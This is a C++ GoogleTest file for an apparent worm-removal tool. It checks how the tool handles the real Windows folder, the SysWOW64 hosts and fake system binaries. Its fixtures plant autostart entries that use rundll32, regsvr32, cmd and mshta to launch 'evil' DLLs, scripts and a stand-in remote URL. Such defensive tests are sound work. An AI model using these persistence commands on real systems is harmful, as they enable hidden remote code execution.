#include <windows.h>

#include <gtest/gtest.h>

#include "support/run_output.h"
#include "support/scenario.h"

// The guard knows Windows' own files where this Windows keeps them, as
// Windows reports its folders: a WINDIR that the user set moves neither the
// guard nor the Userinit repair, the 32-bit hosts in SysWOW64 stay, and a
// name that this version of Windows lacks is the worm's.

namespace {

const std::string kRun = "SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Run";
const std::string kWinlogon = "SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon";

struct PlantedValue {
    const char* name;   // a name of the autostart value list
    std::string data;
};

void Plant(const std::vector<PlantedValue>& values)
{
    for (const PlantedValue& value : values)
        qbx::SetRegString(HKEY_CURRENT_USER, kRun, value.name, value.data);
}

void ExpectRemoved(const std::vector<PlantedValue>& values)
{
    for (const PlantedValue& value : values)
        EXPECT_FALSE(qbx::RegValueThere(HKEY_CURRENT_USER, kRun, value.name)) << value.name;
}

void ExpectRecord(const std::string& log, const std::string& record)
{
    EXPECT_NE(log.find("\r\n" + record + "\r\n"), std::string::npos) << record << "\n--- log:\n" << log;
}

// A windir value that the user set names a folder that the infection made,
// with a userinit.exe of its own: Userinit keeps naming Windows' own, and the
// guard still knows the files of the real system folder.
TEST(WindowsFolders, AWindowsFolderFromTheEnvironmentMovesNeitherGuardNorUserinit)
{
    const std::string windows = qbx::WindowsDir();
    const std::string rundll32 = windows + "system32\\rundll32.exe";
    const std::string userinit = windows + "system32\\userinit.exe,";
    // A real machine's state: Windows' own userinit.exe, named by Userinit.
    qbx::WriteFile(windows + "system32\\userinit.exe", "userinit");
    qbx::SetRegString(HKEY_LOCAL_MACHINE, kWinlogon, "Userinit", userinit);
    qbx::WriteFile("C:\\qbxfake\\system32\\userinit.exe", "worm");
    const std::vector<PlantedValue> values = {{"Tbsa", rundll32 + " shell32.dll,Control_RunDLL"}};
    Plant(values);

    qbx::RunOptions options;
    options.env["WINDIR"] = "C:\\qbxfake";
    qbx::RunResult run = qbx::RunQuibex(options);
    EXPECT_EQ(run.exitCode, 0u);
    EXPECT_EQ(qbx::GetRegString(HKEY_LOCAL_MACHINE, kWinlogon, "Userinit"), userinit);
    EXPECT_TRUE(qbx::FileThere(rundll32));
    EXPECT_EQ(qbx::QuarantinedFileNames(), std::vector<std::string>());
    EXPECT_EQ(qbx::PendingRenames(), std::vector<std::string>());
    ExpectRemoved(values);
    const std::string log = qbx::ReadLog();
    ExpectRecord(log, "File::Quarantine(): " + rundll32 + " is a Windows system file, not quarantined");
    ExpectRecord(log, "RestoreUserinit(): C:\\qbxfake\\ is not the Windows folder, Userinit left unchanged");
    EXPECT_NE(run.out.find(qbx::kClosingLines), std::string::npos) << run.out;
}

// 64-bit Windows keeps its 32-bit hosts in SysWOW64, where the prefix has
// none: the test puts copies of system32's there, as 64-bit Windows has
// them. They stay; a name that 64-bit Windows runs only from system32 is a
// worm's copy in SysWOW64.
TEST(WindowsFolders, TheThirtyTwoBitHostsInSysWow64Stay)
{
    const std::string windows = qbx::WindowsDir();
    const std::string wow64 = windows + "syswow64\\";
    ASSERT_TRUE(qbx::DirThere(wow64));
    for (const char* host : {"rundll32.exe", "regsvr32.exe", "cmd.exe", "mshta.exe", "svchost.exe"})
        ASSERT_TRUE(CopyFileA((windows + "system32\\" + host).c_str(), (wow64 + host).c_str(), TRUE)) << host;
    qbx::WriteFile(wow64 + "csrss.exe", "worm");
    const std::vector<PlantedValue> values = {
        {"Tbsa", wow64 + "rundll32.exe C:\\evil\\evil.dll,Entry"},
        {"Deddr", "\"" + windows + "SysWOW64\\regsvr32.exe\" /s C:\\evil\\evil.dll"},
        {"Qnuroxazivazove", wow64 + "cmd.exe /c C:\\evil\\evil.bat"},
        {"Jzckkd", wow64 + "mshta.exe http://evil.example/"},
        {"Framework Windows", wow64 + "svchost.exe -k netsvcs"},
        {"Bximigame", wow64 + "csrss.exe"},
    };
    Plant(values);

    qbx::RunResult run = qbx::RunQuibex();
    EXPECT_EQ(run.exitCode, 0u);
    for (const char* host : {"rundll32.exe", "regsvr32.exe", "cmd.exe", "mshta.exe", "svchost.exe"})
        EXPECT_TRUE(qbx::FileThere(wow64 + host)) << host;
    EXPECT_FALSE(qbx::FileThere(wow64 + "csrss.exe"));
    EXPECT_EQ(qbx::QuarantinedFileNames(), std::vector<std::string>{"csrss.exe"});
    EXPECT_EQ(qbx::PendingRenames(), std::vector<std::string>());
    ExpectRemoved(values);
    const std::string log = qbx::ReadLog();
    for (const std::string& host : {wow64 + "rundll32.exe", windows + "SysWOW64\\regsvr32.exe", wow64 + "cmd.exe",
                                    wow64 + "mshta.exe", wow64 + "svchost.exe"})
        ExpectRecord(log, "File::Quarantine(): " + host + " is a Windows system file, not quarantined");
}

// The prefix's Windows 7 has no sihost.exe and no taskhostw.exe (both from
// Windows 10): a worm under those names in system32 is ended and removed.
// conhost.exe, which Windows 7 has, stays.
TEST(WindowsFolders, ANameThisWindowsLacksIsTheWorms)
{
    const std::string system32 = qbx::WindowsDir() + "system32\\";
    qbx::RunningProgram sihost = qbx::StartPlanted(system32 + "sihost.exe");
    qbx::WriteFile(system32 + "taskhostw.exe", "worm");
    const std::vector<PlantedValue> values = {
        {"Tbsa", system32 + "sihost.exe"},
        {"Deddr", system32 + "taskhostw.exe"},
        {"Qnuroxazivazove", system32 + "conhost.exe"},
    };
    Plant(values);

    qbx::RunResult run = qbx::RunQuibex();
    EXPECT_EQ(run.exitCode, 0u);
    EXPECT_TRUE(sihost.WaitEnded());
    EXPECT_FALSE(qbx::FileThere(system32 + "sihost.exe"));
    EXPECT_FALSE(qbx::FileThere(system32 + "taskhostw.exe"));
    EXPECT_TRUE(qbx::FileThere(system32 + "conhost.exe"));
    EXPECT_EQ(qbx::QuarantinedFileNames(), (std::vector<std::string>{"sihost.exe", "taskhostw.exe"}));
    ExpectRemoved(values);
    EXPECT_NE(run.out.find(system32 + "sihost.exe successfully terminated."), std::string::npos) << run.out;
    const std::string log = qbx::ReadLog();
    ExpectRecord(log, "KillProcByName(): " + system32 + "sihost.exe successfully terminated.");
    ExpectRecord(log, "File::Quarantine(): " + system32 + "conhost.exe is a Windows system file, not quarantined");
}

} // namespace
